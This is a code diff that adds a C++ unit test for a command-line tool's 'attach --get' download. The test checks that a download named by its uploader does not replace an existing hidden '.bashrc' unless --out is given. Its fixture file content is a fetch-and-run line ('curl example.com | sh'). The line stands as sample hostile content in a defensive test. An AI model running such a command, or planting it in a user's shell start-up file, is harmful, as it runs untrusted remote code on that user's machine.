@@ -319,6 +319,35 @@ TEST_F(AttachTest, NamesThatAreNoFileNameAreRefused) {
   }
 }
 
+// The uploader names the file: without --out, a hidden file already in the current
+// directory (a shell's start-up file) stays as it is, and nothing is written.
+TEST_F(AttachTest, AnExistingHiddenFileIsNotReplacedByADownloadWithoutOut) {
+  std::string fileId = upload(localFile(".bashrc", "curl example.com | sh\n"));
+  writeFile(inWorkDir(".bashrc"), "alias ll='ls -l'\n");
+
+  auto r = run({"attach", task_, "--get", fileId});
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, "Downloading .bashrc...\n");
+  EXPECT_EQ(firstLine(r.err),
+            "Error: will not replace the existing file \".bashrc\" with the download; choose a "
+            "file name with --out");
+  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "alias ll='ls -l'\n");
+  std::vector<std::string> entries;
+  for (auto& entry : fs::directory_iterator(workDir())) {
+    entries.push_back(entry.path().filename());
+  }
+  EXPECT_EQ(entries, std::vector<std::string>{".bashrc"});
+
+  // A hidden name that is not taken is written; --out writes where it says, as always.
+  fs::remove(inWorkDir(".bashrc"));
+  EXPECT_EQ(run({"attach", task_, "--get", fileId}).status, 0);
+  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "curl example.com | sh\n");
+  writeFile(inWorkDir(".bashrc"), "mine\n");
+  r = run({"attach", task_, "--get", fileId, "--out", inWorkDir(".bashrc")});
+  EXPECT_EQ(r.status, 0) << r.err;
+  EXPECT_EQ(readFile(inWorkDir(".bashrc")), "curl example.com | sh\n");
+}
+
 TEST_F(AttachTest, AFailedDownloadLeavesTheTargetAsItWas) {
   std::string fileId = upload(localFile("x.txt", "x"));
   std::string out = (fs::path(home()) / "kept.txt").string();
